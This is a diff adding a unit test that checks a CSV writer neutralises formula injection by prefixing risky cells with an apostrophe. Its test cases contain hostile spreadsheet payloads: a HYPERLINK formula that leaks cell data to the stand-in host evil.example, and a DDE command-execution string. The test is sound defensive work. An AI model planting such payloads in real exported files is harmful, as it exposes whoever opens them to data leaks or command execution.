@@ -59,5 +59,26 @@ TEST(BatchCsv, RowsQuoteOnlyWhatNeedsIt) {
   EXPECT_THAT(read_csv_addresses(table).addresses, ElementsAreArray({"https://a.com/?q=\"a,b\""}));
 }
 
+TEST(BatchCsv, CellsThatASpreadsheetWouldRunAsFormulasAreWrittenAsText) {
+  const std::pair<std::string_view, std::string_view> cases[] = {
+      {"=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")",
+       "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"open\"\")\""},
+      {"+1+1", "'+1+1"},
+      {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
+      {"@SUM(1,2)", "\"'@SUM(1,2)\""},
+      {"\tx", "'\tx"},
+      {"\r=1", "\"'\r=1\""},
+      // Only the first character counts.
+      {"a=1", "a=1"},
+      {" =1", "\" =1\""},
+      {"'=1", "'=1"},
+      {"", ""},
+  };
+  for (const auto& [cell, written] : cases) {
+    SCOPED_TRACE(cell);
+    EXPECT_EQ(csv_row({cell, "x"}), std::string(written) + ",x\r\n");
+  }
+}
+
 }  // namespace
 }  // namespace quorvel::core
